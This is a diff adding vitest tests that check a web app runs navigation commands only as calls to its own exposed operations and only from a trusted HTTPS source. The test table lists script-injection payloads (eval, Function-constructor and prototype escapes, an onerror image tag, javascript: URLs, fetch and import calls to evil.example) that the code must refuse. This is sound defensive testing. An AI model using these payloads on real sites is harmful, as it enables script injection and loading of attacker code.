@@ -1,5 +1,6 @@
-import { afterEach, describe, expect, it, vi } from 'vitest';
-import { isTrustedSource, runCommand } from '../../../src/shell/commands';
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import { isTrustedSource, navigationTarget, parseNavigationCommand, runCommand, runNavigationCommand } from '../../../src/shell/commands';
+import { expose, exposedNames } from '../../../src/shell/globals';
 import { state } from '../../../src/shell/state';
 import { redact } from '../../../src/shell/redact';
 import { readActionLog } from '../../../src/shell/actionlog';
@@ -52,4 +53,141 @@ describe('redact', () => {
     expect(shown).toContain('Ana');
     expect(user.device.push_token).toBe('tok123');
   });
+});
+
+describe('navigation commands call only the app\'s own operations', () => {
+  const TRUSTED = 'https://cms.example/sites/halmira_cms/services/services.php';
+  const saved = { hm_home: state.hm_home };
+  const op = vi.fn();
+  const open = vi.fn(function (this: unknown) {
+    return this;
+  });
+  const box = { open, data: 5 };
+  let warn: ReturnType<typeof vi.spyOn>;
+
+  beforeEach(() => {
+    state.hm_home = 'https://cms.example/sites/halmira_cms/';
+    expose({ navTestOp: op, navTestBox: box });
+    op.mockClear();
+    open.mockClear();
+    warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
+  });
+  afterEach(() => {
+    state.hm_home = saved.hm_home;
+    delete (window as any).__ran;
+    vi.restoreAllMocks();
+    vi.unstubAllGlobals();
+  });
+
+  it.each([
+    ['a call without arguments', 'navTestOp()', []],
+    ['literal arguments of every kind', "navTestOp('it\\'s', 3, -1.5, true, false, null);", ["it's", 3, -1.5, true, false, null]],
+    ['an id as text', "navTestOp('12')", ['12']],
+  ])('%s runs', (_, text, args) => {
+    expect(runNavigationCommand(text, TRUSTED)).toBe(true);
+    expect(op).toHaveBeenCalledWith(...args);
+    expect(warn).not.toHaveBeenCalled();
+  });
+
+  it('a member of an exposed object runs on that object', () => {
+    expect(runNavigationCommand("navTestBox.open('12', true)", TRUSTED)).toBe(true);
+    expect(open).toHaveBeenCalledWith('12', true);
+    expect(open.mock.results[0].value).toBe(box);
+  });
+
+  it.each([
+    "eval('window.__ran=1')",
+    "window.eval('window.__ran=1')",
+    "globalThis.eval('window.__ran=1')",
+    "setTimeout('window.__ran=1')",
+    "setInterval('window.__ran=1')",
+    "Function('window.__ran=1')()",
+    "Function('window.__ran=1')",
+    "document.write('<img src=x onerror=window.__ran=1>')",
+    "location.assign('javascript:window.__ran=1')",
+    "open('javascript:window.__ran=1')",
+    "alert('x')",
+    "fetch('https://evil.example/')",
+    "import('https://evil.example/x.js')",
+    "chat_rooms.constructor.constructor('window.__ran=1')()",
+    "navTestBox.constructor.constructor('window.__ran=1')()",
+    "navTestBox.constructor('window.__ran=1')",
+    "navTestOp.constructor('window.__ran=1')",
+    "quests.__proto__.constructor('window.__ran=1')",
+    "navTestBox.__proto__('x')",
+    "navTestOp.prototype('x')",
+    "navTestBox.hasOwnProperty('x')",
+    "navTestBox.toString()",
+    "navTestOp.call(null, 'x')",
+    "navTestOp.apply(null, [])",
+    'navTestBox.data()',
+    "window['eval']('window.__ran=1')",
+    "navTestBox['open']('x')",
+    'navTestOp(`x${1}`)',
+    'navTestOp("x")',
+    "navTestOp('x'); eval('window.__ran=1')",
+    "navTestOp('a') navTestOp('b')",
+    "navTestOp(navTestOp('x'))",
+    "navTestOp('x' + 'y')",
+    'navTestOp(x)',
+    'navTestOp(1,)',
+    "navTestOp('open)",
+    'constructor()',
+    '__proto__()',
+  ])('%s is refused with a console line', async (text) => {
+    const fetch = vi.fn(() => Promise.reject(new Error('no')));
+    vi.stubGlobal('fetch', fetch);
+    const write = vi.spyOn(document, 'write').mockImplementation(() => {});
+    expect(runNavigationCommand(text, TRUSTED)).toBe(false);
+    await new Promise((resolve) => setTimeout(resolve, 5));
+    expect((window as any).__ran).toBeUndefined();
+    expect(op).not.toHaveBeenCalled();
+    expect(open).not.toHaveBeenCalled();
+    expect(fetch).not.toHaveBeenCalled();
+    expect(write).not.toHaveBeenCalled();
+    expect(warn).toHaveBeenCalledWith(expect.stringMatching(/^navigation command refused/), text);
+  });
+
+  it.each([
+    ['another host', 'https://evil.example/services.php'],
+    ['the content server over plain HTTP', 'http://cms.example/sites/halmira_cms/services/services.php'],
+    ['no source', ''],
+  ])('an app call from %s is refused', (_, source) => {
+    expect(runNavigationCommand("navTestOp('12')", source)).toBe(false);
+    expect(op).not.toHaveBeenCalled();
+    expect(warn).toHaveBeenCalledWith(expect.stringMatching(/^navigation command refused/), source);
+  });
+
+  it('an operation that throws is logged as an error and reported as not run', () => {
+    const error = vi.spyOn(console, 'error').mockImplementation(() => {});
+    expose({ navTestThrows: () => { throw new Error('boom'); } });
+    expect(runNavigationCommand('navTestThrows()', TRUSTED)).toBe(false);
+    expect(readActionLog().at(-1)).toBe('ERROR: navigation command threw Error: boom');
+    expect(error).toHaveBeenCalled();
+  });
+
+  it('parses the call it reads', () => {
+    expect(parseNavigationCommand("meetings.loadMeetingDetail('12', true);")).toEqual({ target: 'meetings', member: 'loadMeetingDetail', args: ['12', true] });
+    expect(parseNavigationCommand('a.b.c()')).toBeNull();
+  });
+});
+
+describe('every operation the app exposes can be named by a navigation command', () => {
+  it('no exposed function or function member counts as a browser built-in', async () => {
+    await import('../../../src/main');
+    const refused: string[] = [];
+    for (const name of exposedNames()) {
+      const value = (window as any)[name];
+      if (typeof value === 'function') {
+        if (typeof navigationTarget({ target: name, args: [] }) === 'string') refused.push(name);
+      } else if (value && typeof value === 'object') {
+        for (const member of Object.keys(value)) {
+          if (typeof value[member] !== 'function') continue;
+          if (typeof navigationTarget({ target: name, member, args: [] }) === 'string') refused.push(name + '.' + member);
+        }
+      }
+    }
+    expect(refused).toEqual([]);
+    // Loading every feature module takes a while on a busy machine.
+  }, 30_000);
 });
